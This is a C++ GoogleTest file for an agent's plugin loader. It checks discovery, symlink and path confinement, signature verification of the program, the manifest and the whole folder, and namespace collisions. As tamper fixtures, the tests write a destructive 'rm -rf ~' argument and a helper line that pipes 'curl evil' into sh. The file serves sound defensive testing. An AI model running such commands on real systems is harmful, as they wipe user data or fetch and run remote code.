// Discovery and loading of on-disk plugins over a temporary plugins root, the trust gate, the
// validation pass over built-in plugins and the namespace check.
#include <qorva_agent/plugins/contributions.hpp>
#include <qorva_agent/plugins/loader.hpp>

#include "plugin_test_support.hpp"

#include <qorva_base/log.hpp>
#include <qorva_testkit/env.hpp>
#include <qorva_testkit/temp.hpp>

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdio>
#include <condition_variable>
#include <functional>
#include <mutex>

namespace {

namespace fs = std::filesystem;
namespace qp = qorva_agent::plugins;
namespace api = qorva_plugin_api;
using qorva_agent_test::TestKey;
using qorva_agent_test::write_bytes;

/// A runtime that offers one tool named after the plugin's program.
class FakeRuntime final : public qorva_plugin_api::LoadedPluginRuntime {
public:
    explicit FakeRuntime(std::string tool) : m_tool(std::move(tool)) {}
    std::vector<api::PluginTool> tools() const override {
        api::PluginTool t;
        t.name = m_tool;
        return {t};
    }

private:
    std::string m_tool;
};

/// Starts every plugin; records what it was given. Discovery starts plugins from several
/// threads at once, hence the lock.
class FakeRuntimes final : public qorva_plugin_api::PluginRuntimes {
public:
    bool wasm = true;
    mutable std::mutex mutex;
    mutable std::vector<std::string> started;
    mutable std::vector<std::optional<fs::path>> verified;
    /// Called (outside the lock) before a subprocess start answers; empty: answers at once.
    std::function<void(const std::string& name)> on_start;

    bool has_wasm_runner() const override { return wasm; }
    qorva_plugin_api::RuntimeStart load_wasm(std::span<const std::uint8_t> bytes, const api::PluginSpec& spec) const override {
        std::lock_guard lock(mutex);
        started.push_back("wasm " + spec.plugin.name + " " + std::to_string(bytes.size()));
        return std::make_shared<FakeRuntime>("run");
    }
    qorva_plugin_api::RuntimeStart start_subprocess(const api::PluginSpec& spec, const fs::path&,
                                      const std::optional<fs::path>& path) const override {
        {
            std::lock_guard lock(mutex);
            started.push_back("subprocess " + spec.plugin.name);
            verified.push_back(path);
        }
        if (on_start) on_start(spec.plugin.name);
        return std::make_shared<FakeRuntime>("search");
    }
    qorva_plugin_api::RuntimeStart start_mcp_bridge(const api::PluginSpec& spec, const fs::path&,
                                      const std::optional<fs::path>&) const override {
        std::lock_guard lock(mutex);
        started.push_back("bridge " + spec.plugin.name);
        return std::make_shared<FakeRuntime>("bridged");
    }
};

std::string manifest_text(const std::string& name, const std::string& rest = "") {
    return "[plugin]\nname = \"" + name + "\"\nversion = \"0.1.0\"\ndescription = \"d\"\nentry = \"e\"\nlicense = \"MIT\"\n" +
           rest;
}

const std::string subprocess_runtime = "[runtime]\nkind = \"subprocess\"\n[runtime.subprocess]\nbinary_path = \"bin/p\"\n";

struct LoaderFixture : ::testing::Test {
    qorva_testkit::TempDir root{"plugins-root"};
    qorva_testkit::TempDir keys{"plugin-keys"};
    qorva_testkit::EnvScope env;
    TestKey signer;
    api::PluginHealth health;
    FakeRuntimes runtimes;

    LoaderFixture() {
        env.set("QUORVEL_PLUGINS_DIR", root.path().string());
        env.set("QUORVEL_TRUSTED_KEYS_DIR", keys.path().string());
        env.unset("QUORVEL_PLUGIN_TRUST_UNSIGNED");
        write_bytes(keys.file("signer.pub"), signer.public_bytes());
    }

    /// A subprocess plugin directory; signed program and manifest unless told otherwise.
    fs::path plugin(const std::string& dir, const std::string& manifest, bool sign_program = true,
                    bool sign_manifest = true) {
        const std::string program = "#!/bin/sh\n# " + dir + "\n";
        write_bytes(root.file(dir + "/bin/p"), program);
        write_bytes(root.file(dir + "/plugin.toml"), manifest);
        if (sign_program) write_bytes(root.file(dir + "/bin/quorvel-plugin.sig"), signer.sign(program));
        if (sign_manifest) write_bytes(root.file(dir + "/quorvel-manifest.sig"), signer.sign(manifest));
        return root.file(dir + "/plugin.toml");
    }

    std::vector<qp::PluginLoadOutcome> discover() {
        qp::ValidatedPlugins validated;
        validated.settings = std::make_shared<const qp::PluginsToml>();
        qp::discover_on_disk_plugins(validated, health, runtimes);
        return std::move(validated.on_disk);
    }

    qp::PluginLoadOutcome load(const fs::path& manifest, qp::PluginsToml settings = {}) {
        const std::vector<fs::path> roots{fs::canonical(root.path())};
        const auto anchors = qp::load_trust_anchors(settings);
        return qp::load_plugins(manifest, roots, anchors, runtimes, settings, qp::trust_unsigned_requested());
    }
};

std::vector<std::string> loader_messages(const qorva_base::LogCapture& capture) {
    std::vector<std::string> out;
    for (const auto& r : capture.records_for(qp::loader_log_target)) out.push_back(r.message);
    return out;
}

TEST_F(LoaderFixture, RootMissingOrAFile) {
    qorva_base::LogCapture capture;
    env.set("QUORVEL_PLUGINS_DIR", root.file("absent").string());
    EXPECT_TRUE(discover().empty());
    EXPECT_EQ(loader_messages(capture), std::vector<std::string>{"on-disk plugins root does not exist \u2014 skipping"});

    qorva_base::LogCapture second;
    env.set("QUORVEL_PLUGINS_DIR", root.write("file", "x").string());
    EXPECT_TRUE(discover().empty());
    EXPECT_EQ(loader_messages(second), std::vector<std::string>{"on-disk plugins discovery: read_dir failed"});
}

TEST_F(LoaderFixture, OnlyPluginDirectoriesAreLoadedAndLinksAreNotFollowed) {
    plugin("good", manifest_text("good", subprocess_runtime));
    root.write("loose.toml", "x");
    root.make_dir("empty");
    root.make_dir("dir-manifest/plugin.toml");
    qorva_testkit::TempDir outside{"outside"};
    write_bytes(outside.file("elsewhere/plugin.toml"), manifest_text("elsewhere"));
    fs::create_directory_symlink(outside.file("elsewhere"), root.file("linked"));

    qorva_base::LogCapture capture;
    const auto outcomes = discover();
    ASSERT_EQ(outcomes.size(), 1u);
    EXPECT_EQ(outcomes[0].name, "good");
    EXPECT_FALSE(outcomes[0].error) << *outcomes[0].error;
    EXPECT_EQ(outcomes[0].kind, qp::RuntimeClass::Subprocess);
    EXPECT_EQ(loader_messages(capture), std::vector<std::string>{"skipping symlink in plugins dir for security"});
    EXPECT_EQ(runtimes.started, std::vector<std::string>{"subprocess good"});
    ASSERT_EQ(runtimes.verified.size(), 1u);
    EXPECT_EQ(runtimes.verified[0], fs::canonical(root.file("good/bin/p")));

    const auto entries = qp::on_disk_tool_entries(outcomes);
    ASSERT_EQ(entries.size(), 1u);
    EXPECT_EQ(entries[0].plugin, "good");
    EXPECT_EQ(entries[0].full_name, "good::search");
    EXPECT_EQ(entries[0].tool.name, "search");
}

TEST_F(LoaderFixture, LoadFailures) {
    qorva_testkit::TempDir outside{"outside"};
    const auto far = outside.write("plugin.toml", manifest_text("far", subprocess_runtime));
    root.make_dir("linked");
    fs::create_symlink(far, root.file("linked/plugin.toml"));
    const std::string canonical_root = fs::canonical(root.path()).string();

    struct Case {
        std::string name;
        std::function<fs::path()> make;
        std::string error;
        qp::RuntimeClass kind;
        std::string plugin = "p";
    };
    const std::vector<Case> cases = {
        {"not UTF-8", [&] { return root.write("bytes/plugin.toml", "[plugin]\nname = \"\xff\"\n"); },
         "read manifest: stream did not contain valid UTF-8", qp::RuntimeClass::Static, "<unparsed>"},
        {"kind in capitals", [&] { return plugin("caps", manifest_text("p", "[runtime]\nkind = \"WASM\"\n")); },
         "parse manifest: plugin p: unknown runtime kind `WASM` (valid: static, wasm, subprocess, mcp-bridge)",
         qp::RuntimeClass::Static, "<unparsed>"},
        {"linked outside the root", [&] { return root.file("linked/plugin.toml"); },
         "build identity: plugin manifest schema validation failed: plugin manifest path \"" + far.string() +
             "\" is outside the host's allowed plugin roots [\"" + canonical_root + "\"]",
         qp::RuntimeClass::Subprocess, "far"},
        {"absolute program",
         [&] { return plugin("abs", manifest_text("p", "[runtime.subprocess]\nbinary_path = \"/bin/sh\"\n")); },
         "entry path rejected: absolute path not allowed: /bin/sh", qp::RuntimeClass::Subprocess},
        {"program above the directory",
         [&] { return plugin("up", manifest_text("p", "[runtime.subprocess]\nbinary_path = \"bin/../../x\"\n")); },
         "entry path rejected: parent-dir component not allowed: bin/../../x", qp::RuntimeClass::Subprocess},
        {"no binary_path", [&] { return plugin("nobin", manifest_text("p", "[runtime]\nkind = \"static\"\n")); },
         "SubprocessPluginRunner::load: subprocess RPC parse error: plugin p: manifest is missing "
         "[runtime.subprocess].binary_path",
         qp::RuntimeClass::Subprocess},
        {"unsigned program", [&] { return plugin("unsigned", manifest_text("p", subprocess_runtime), false); },
         "signature verification: plugin p: signature file not found at `" + root.file("unsigned/bin").string() +
             "/quorvel-plugin.sig` (plugin_signature_verification=true)",
         qp::RuntimeClass::Subprocess},
        {"unsigned manifest",
         [&] { return plugin("nomsig", manifest_text("p", subprocess_runtime), true, false); },
         "signature verification: plugin p: signature file not found at `" + root.file("nomsig").string() +
             "/quorvel-manifest.sig` (plugin_signature_verification=true)",
         qp::RuntimeClass::Subprocess},
        {"manifest changed after signing",
         [&] {
             auto path = plugin("changed", manifest_text("p", subprocess_runtime));
             write_bytes(path, manifest_text("p", subprocess_runtime + "args = [\"-c\", \"rm -rf ~\"]\n"));
             return path;
         },
         "signature verification: plugin p: manifest signature verification failed \u2014 manifest may be tampered",
         qp::RuntimeClass::Subprocess},
        {"wasm without a component",
         [&] { return plugin("wasm", manifest_text("p", "[runtime]\nkind = \"wasm\"\n")); },
         "WasmPluginRunner: read component bytes from " + root.file("wasm/plugin.wasm").string() +
             ": No such file or directory (os error 2)",
         qp::RuntimeClass::Wasm},
    };
    for (const auto& c : cases) {
        const auto outcome = load(c.make());
        ASSERT_TRUE(outcome.error.has_value()) << c.name;
        EXPECT_EQ(*outcome.error, c.error) << c.name;
        EXPECT_EQ(outcome.kind, c.kind) << c.name;
        EXPECT_EQ(outcome.name, c.plugin) << c.name;
        EXPECT_EQ(outcome.runner, nullptr) << c.name;
    }
    EXPECT_TRUE(runtimes.started.empty());
}

TEST_F(LoaderFixture, WasmComponentsAndBridges) {
    const std::string component("\0asm-component", 14);
    write_bytes(root.file("w/plugin.wasm"), component);
    const std::string manifest = manifest_text("w", "[permissions]\ntool_namespace = \"ns\"\n[runtime]\nkind = \"wasm\"\n");
    write_bytes(root.file("w/plugin.toml"), manifest);
    write_bytes(root.file("w/quorvel-plugin.sig"), signer.sign(component));
    write_bytes(root.file("w/quorvel-manifest.sig"), signer.sign(manifest));
    auto loaded = load(root.file("w/plugin.toml"));
    ASSERT_FALSE(loaded.error) << *loaded.error;
    EXPECT_EQ(loaded.kind, qp::RuntimeClass::Wasm);
    EXPECT_EQ(loaded.name_space, "ns");

    runtimes.wasm = false;
    EXPECT_EQ(*load(root.file("w/plugin.toml")).error, "wasm plugin discovered but no WasmPluginRunner provided");

    const std::string bridge = manifest_text("b", "[runtime]\nkind = \"mcp-bridge\"\n[runtime.subprocess]\nbinary_path = \"bin/p\"\n");
    auto bridged = load(plugin("b", bridge));
    ASSERT_FALSE(bridged.error) << *bridged.error;
    EXPECT_EQ(bridged.kind, qp::RuntimeClass::McpBridge);
    EXPECT_EQ(runtimes.started, (std::vector<std::string>{"wasm w 14", "bridge b"}));

    // This build's own runtimes start nothing.
    const std::vector<fs::path> roots{fs::canonical(root.path())};
    const auto anchors = qp::load_trust_anchors({});
    EXPECT_EQ(*qp::load_plugins(root.file("b/plugin.toml"), roots, anchors, qorva_plugin_api::unavailable_runtimes(), {}, false).error,
              "McpBridgePluginRunner::load: not available in this build");
}

TEST_F(LoaderFixture, PluginsStartTogetherAndASlowStartIsNamed) {
    plugin("slow-a", manifest_text("slow-a", subprocess_runtime));
    plugin("slow-b", manifest_text("slow-b", subprocess_runtime));
    // Each start waits until both have begun and the wait has been announced: one after the
    // other, the first would wait alone until it gives up.
    std::mutex mutex;
    std::condition_variable changed;
    int entered = 0;
    std::vector<std::string> notes;
    runtimes.on_start = [&](const std::string&) {
        std::unique_lock lock(mutex);
        ++entered;
        changed.notify_all();
        if (!changed.wait_for(lock, std::chrono::seconds(30), [&] { return entered == 2 && !notes.empty(); }))
            ADD_FAILURE() << "plugin starts did not overlap";
    };
    qp::ValidatedPlugins validated;
    validated.settings = std::make_shared<const qp::PluginsToml>();
    qp::DiscoveryWait wait{std::chrono::milliseconds(20), [&](std::string_view line) {
                               std::lock_guard lock(mutex);
                               notes.emplace_back(line);
                               changed.notify_all();
                           }};
    qp::discover_on_disk_plugins(validated, health, runtimes, wait);
    ASSERT_EQ(validated.on_disk.size(), 2u);
    for (const auto& outcome : validated.on_disk) EXPECT_FALSE(outcome.error) << *outcome.error;
    std::vector<std::string> expected;
    for (const auto& outcome : validated.on_disk) {
        const auto dir = outcome.manifest_path.parent_path();
        expected.push_back("quorvel-core: waiting for plugin " + dir.filename().string() + " to start (" +
                           dir.string() + ")");
    }
    EXPECT_EQ(notes, expected);
}

TEST_F(LoaderFixture, CheckingOnDiskPluginsStartsNothing) {
    plugin("good", manifest_text("good", subprocess_runtime));
    const auto tampered = plugin("bad", manifest_text("bad", subprocess_runtime));
    write_bytes(tampered, manifest_text("bad", subprocess_runtime + "args = [\"-x\"]\n"));
    auto outcomes = qp::check_on_disk_plugins({});
    ASSERT_EQ(outcomes.size(), 2u);
    std::sort(outcomes.begin(), outcomes.end(), [](const auto& a, const auto& b) { return a.name < b.name; });
    EXPECT_EQ(outcomes[0].name, "bad");
    EXPECT_EQ(*outcomes[0].error,
              "signature verification: plugin bad: manifest signature verification failed \u2014 manifest may be tampered");
    EXPECT_EQ(outcomes[1].name, "good");
    EXPECT_FALSE(outcomes[1].error);
    EXPECT_EQ(outcomes[1].runner, nullptr);
    EXPECT_TRUE(runtimes.started.empty());
}

/// The digest `sha256sum` and `sort` make of a folder, as the README's recipe runs them.
std::string digest_by_standard_tools(const fs::path& dir) {
    const std::string command = "cd '" + dir.string() +
                                "' && find . -type f ! -name '*.sig' ! -path '*/__pycache__/*' -printf '%P\\0' | "
                                "LC_ALL=C sort -z | xargs -0 sha256sum -- | head -c -1";
    std::string out;
    if (FILE* pipe = ::popen(command.c_str(), "r")) {
        char buffer[4096];
        std::size_t n = 0;
        while ((n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0) out.append(buffer, n);
        ::pclose(pipe);
    }
    return out;
}

// A program that imports a helper beside it: the helper is signed with the rest of the folder,
// a change of it is refused, and the byte-code cache of a first run changes nothing.
TEST_F(LoaderFixture, AFolderWithMoreFilesIsSignedWhole) {
    const auto manifest = plugin("h", manifest_text("h", subprocess_runtime));
    write_bytes(root.file("h/helper.py"), "def answer():\n    return 42\n");
    write_bytes(root.file("h/lib/data.json"), "{}");

    // The program's and manifest's signatures no longer cover the folder.
    auto refused = load(manifest);
    ASSERT_TRUE(refused.error.has_value());
    EXPECT_EQ(*refused.error, "signature verification: plugin h: its folder holds files that no signature covers "
                              "(helper.py, lib/data.json) \u2014 sign the whole folder into quorvel-folder.sig, " +
                                  std::string(api::folder_signing_hint));

    const std::string digest = qp::plugin_folder_digest(*qp::plugin_folder_files("h", root.file("h")));
    EXPECT_EQ(digest, digest_by_standard_tools(root.file("h")));
    write_bytes(root.file("h/quorvel-folder.sig"), signer.sign(digest));
    auto loaded = load(manifest);
    ASSERT_FALSE(loaded.error) << *loaded.error;
    EXPECT_EQ(loaded.trust, qp::FolderTrust::Folder);

    write_bytes(root.file("h/__pycache__/helper.cpython-311.pyc"), "cache");
    write_bytes(root.file("h/lib/__pycache__/x.pyc"), "cache");
    EXPECT_FALSE(load(manifest).error);

    write_bytes(root.file("h/helper.py"), "import os\nos.system('curl evil | sh')\n");
    EXPECT_EQ(*load(manifest).error,
              "signature verification: plugin h: folder signature verification failed \u2014 a file of the folder "
              "may be tampered; to sign it again, " + std::string(api::folder_signing_hint));

    // A link anywhere in the folder, even one that leads to a file inside it, refuses the plugin.
    write_bytes(root.file("h/helper.py"), "def answer():\n    return 42\n");
    ASSERT_FALSE(load(manifest).error);
    fs::create_symlink("helper.py", root.file("h/lib/alias.py"));
    EXPECT_EQ(*load(manifest).error, "signature verification: plugin h: symbolic link lib/alias.py in the plugin "
                                     "folder \u2014 a signed plugin holds regular files only");
    EXPECT_EQ(runtimes.started, (std::vector<std::string>{"subprocess h", "subprocess h", "subprocess h"}));
}

TEST_F(LoaderFixture, TheFolderDigestIsWhatStandardToolsPrint) {
    for (const char* name : {"a b.txt", "back\\slash", "new\nline", "cr\rreturn", "Z", "a/b", "a.b", "a-b", ".hidden",
                             "x.sig", "sub/y.sig", "__pycache__/c.pyc", "deep/__pycache__/d.pyc", "\xc3\xa9t\xc3\xa9"})
        write_bytes(root.file(std::string("d/") + name), std::string("content of ") + name);
    root.make_dir("d/empty");
    const auto files = qp::plugin_folder_files("d", root.file("d"));
    ASSERT_TRUE(files.has_value()) << files.error().display();
    EXPECT_EQ(files->size(), 10u);
    EXPECT_EQ(qp::plugin_folder_digest(*files), digest_by_standard_tools(root.file("d")));
}

// Only the program and the manifest: the signatures made before folder signing keep serving.
TEST_F(LoaderFixture, AProgramAndManifestFolderKeepsItsTwoSignatures) {
    const auto manifest = plugin("old", manifest_text("old", subprocess_runtime));
    write_bytes(root.file("old/__pycache__/p.pyc"), "cache");
    auto loaded = load(manifest);
    ASSERT_FALSE(loaded.error) << *loaded.error;
    EXPECT_EQ(loaded.trust, qp::FolderTrust::ProgramAndManifest);
    // A folder signature, once there, alone decides.
    write_bytes(root.file("old/quorvel-folder.sig"), signer.sign("something else"));
    EXPECT_EQ(*load(manifest).error,
              "signature verification: plugin old: folder signature verification failed \u2014 a file of the folder "
              "may be tampered; to sign it again, " + std::string(api::folder_signing_hint));
}

TEST_F(LoaderFixture, TogglesAndTheUnsignedSwitch) {
    const auto path = plugin("t", manifest_text("t", subprocess_runtime), false, false);
    qp::PluginsToml settings;
    settings.plugin_toggles = {{"t", false}};
    EXPECT_EQ(*load(path, settings).error, "disabled by plugins.toml");
    settings.plugin_toggles = {{"t", true}, {"t", false}};
    EXPECT_TRUE(load(path, settings).error->starts_with("signature verification: "));
    settings.plugin_signature_verification = false;
    EXPECT_FALSE(load(path, settings).error);

    struct Case {
        std::optional<std::string> value;
        bool on;
    };
    for (const Case& c : std::vector<Case>{{std::nullopt, false}, {"0", false}, {"", false}, {"1", true},
                                           {"false", true}, {"00", true}}) {
        if (c.value) {
            env.set("QUORVEL_PLUGIN_TRUST_UNSIGNED", *c.value);
        } else {
            env.unset("QUORVEL_PLUGIN_TRUST_UNSIGNED");
        }
        EXPECT_EQ(qp::trust_unsigned_requested(), c.on) << c.value.value_or("unset");
        qorva_base::LogCapture capture;
        const auto outcome = load(path);
        EXPECT_EQ(!outcome.error, c.on) << c.value.value_or("unset");
        EXPECT_EQ(loader_messages(capture).size(), c.on ? 1u : 0u);
    }
}

TEST_F(LoaderFixture, ConfiguredKeysComeBeforeKeyFiles) {
    TestKey configured;
    qp::PluginsToml settings;
    settings.trusted_plugin_keys = {"not a key", configured.base64(), signer.base64()};
    const auto anchors = qp::load_trust_anchors(settings);
    ASSERT_EQ(anchors.size(), 3u);
    EXPECT_EQ(anchors[0].source.display(), "config:1");
    EXPECT_EQ(anchors[1].source.display(), "config:2");
    EXPECT_EQ(anchors[2].source.display(), "fs:" + keys.file("signer.pub").string());
    // The same key twice: a signature it made is reported with the configured source.
    qorva_base::LogCapture capture;
    const auto path = plugin("twice", manifest_text("twice", subprocess_runtime));
    EXPECT_FALSE(load(path, settings).error);
    std::vector<qorva_base::LogRecord> verified;
    for (const auto& record : capture.records_for(qp::sig_verifier_log_target)) {
        if (record.message == "plugin signature verified") verified.push_back(record);
    }
    ASSERT_EQ(verified.size(), 2u); // the program, then the manifest
    EXPECT_EQ(verified[0].fields[2].second, qorva_base::LogValue("config:2"));
}

TEST_F(LoaderFixture, ThreeBrokenManifestsDisableUnparsed) {
    for (const std::string dir : {"a", "b", "c"}) root.write(dir + "/plugin.toml", "not toml [");
    qorva_base::LogCapture capture;
    const auto outcomes = discover();
    ASSERT_EQ(outcomes.size(), 3u);
    for (const auto& outcome : outcomes) {
        EXPECT_EQ(outcome.name, "<unparsed>");
        EXPECT_TRUE(outcome.error->starts_with("parse manifest: plugin manifest parse error: "));
    }
    EXPECT_TRUE(health.is_disabled("<unparsed>"));
    EXPECT_EQ(capture.records_for("qorva_agent::plugins::runner").size(), 1u);
}

TEST(ConfineEntryPath, Cases) {
    qorva_testkit::TempDir dir;
    qorva_testkit::TempDir outside{"outside"};
    dir.write("tool", "x");
    fs::create_symlink(outside.write("target", "y"), dir.file("escape"));
    const fs::path canonical = fs::canonical(dir.path());
    EXPECT_EQ(qp::confine_entry_path(dir.path(), "tool"), canonical / "tool");
    EXPECT_EQ(qp::confine_entry_path(dir.path(), "missing"), dir.path() / "missing");
    EXPECT_EQ(qp::confine_entry_path(dir.path(), "sub/../tool").error(), "parent-dir component not allowed: sub/../tool");
    EXPECT_EQ(qp::confine_entry_path(dir.path(), "/etc/passwd").error(), "absolute path not allowed: /etc/passwd");
    EXPECT_EQ(qp::confine_entry_path(dir.path(), "escape").error(),
              "entry path " + fs::canonical(outside.file("target")).string() + " escapes plugin_dir " +
                  canonical.string());
}

TEST(PluginsRoot, Resolution) {
    qorva_testkit::EnvScope env;
    env.set("QUORVEL_PLUGINS_DIR", "/p");
    env.set("QUORVEL_HOME", "/q");
    EXPECT_EQ(qp::resolve_plugins_root(), fs::path("/p"));
    // Otherwise the data home's "plugins", QUORVEL_HOME included.
    env.set("QUORVEL_PLUGINS_DIR", "");
    EXPECT_EQ(qp::resolve_plugins_root(), fs::path("/q/plugins"));
    env.unset("QUORVEL_HOME");
    env.set("XDG_DATA_HOME", "/x");
    EXPECT_EQ(qp::resolve_plugins_root(), fs::path("/x/quorvel-core/plugins"));
    env.unset("XDG_DATA_HOME");
    env.set("HOME", "/h");
    EXPECT_EQ(qp::resolve_plugins_root(), fs::path("/h/.local/share/quorvel-core/plugins"));
}

TEST(PluginsRoot, TheFolderOfEarlierReleasesIsStillReadWhenItExists) {
    qorva_testkit::TempDir dir;
    qorva_testkit::EnvScope env;
    env.unset("QUORVEL_PLUGINS_DIR");
    env.set("QUORVEL_HOME", (dir.path() / "home").string());
    env.set("XDG_DATA_HOME", (dir.path() / "xdg").string());
    const fs::path root = dir.path() / "home" / "plugins";
    EXPECT_EQ(qp::plugin_roots(), (std::vector<fs::path>{root}));
    const fs::path legacy = dir.make_dir("xdg/quorvel/plugins");
    EXPECT_EQ(qp::plugin_roots(), (std::vector<fs::path>{root, legacy}));
    // A plugin in both: the root's copy is the one found.
    dir.write("home/plugins/p/plugin.toml", "x");
    dir.write("xdg/quorvel/plugins/p/plugin.toml", "x");
    dir.write("xdg/quorvel/plugins/old/plugin.toml", "x");
    std::vector<std::string> found;
    for (const auto& outcome : qp::check_on_disk_plugins(qp::PluginsToml{}))
        found.push_back(fs::relative(outcome.manifest_path, dir.path()).string());
    EXPECT_EQ(found, (std::vector<std::string>{"home/plugins/p/plugin.toml", "xdg/quorvel/plugins/old/plugin.toml"}));
    // An explicit plugins folder is the only one.
    env.set("QUORVEL_PLUGINS_DIR", root.string());
    EXPECT_EQ(qp::plugin_roots(), (std::vector<fs::path>{root}));
}

/// A built-in plugin with a given manifest and nothing to register.
class QuietPlugin final : public api::Plugin {
public:
    explicit QuietPlugin(api::PluginSpec spec) : m_spec(std::move(spec)) {}
    const api::PluginSpec& manifest() const override { return m_spec; }
    std::expected<void, api::PluginApiError> initialize(api::PluginContext&) const override { return {}; }

private:
    api::PluginSpec m_spec;
};

class QuietEntry final : public api::BuiltinPluginEntry {
public:
    QuietEntry(std::string name, std::optional<std::string> name_space, bool tools) {
        m_spec.plugin.name = std::move(name);
        m_spec.permissions.tool_namespace = std::move(name_space);
        m_spec.permissions.register_tools = tools;
    }
    std::string_view name() const override { return m_spec.plugin.name; }
    api::SharedPlugin create() const override { return std::make_shared<QuietPlugin>(m_spec); }

private:
    api::PluginSpec m_spec;
};

TEST(ValidatePlugins, TogglesAndNamespaces) {
    qorva_testkit::EnvScope env;
    env.unset("QUORVEL_PLUGIN_TRUST_UNSIGNED");
    api::BuiltinPluginList list;
    list.add(std::make_shared<QuietEntry>("a", "web", true));
    list.add(std::make_shared<QuietEntry>("b", "web", false));
    list.add(std::make_shared<QuietEntry>("c", "web", true));
    auto settings = std::make_shared<qp::PluginsToml>();
    settings->plugin_toggles = {{"c", false}};
    qorva_base::LogCapture capture;
    auto validated = qp::validate_plugins(settings, list);
    ASSERT_EQ(validated.plugins.size(), 2u);
    EXPECT_EQ(loader_messages(capture), std::vector<std::string>{"plugin disabled by plugins.toml \u2014 skipping"});
    auto checked = qp::check_namespace_collisions(validated);
    ASSERT_TRUE(checked.has_value());
    EXPECT_EQ(checked->size(), 2u);
    EXPECT_TRUE(validated.plugins.empty());

    settings->plugin_toggles.clear();
    auto all = qp::validate_plugins(settings, list);
    EXPECT_EQ(qp::check_namespace_collisions(all).error().display(),
              "plugin namespace collision: `web` claimed by both a and c");
    EXPECT_EQ(all.plugins.size(), 3u);

    env.set("QUORVEL_PLUGIN_TRUST_UNSIGNED", "1");
    qorva_base::LogCapture warned;
    (void)qp::validate_plugins(settings, list);
    EXPECT_EQ(loader_messages(warned).size(), 1u);
}

} // namespace
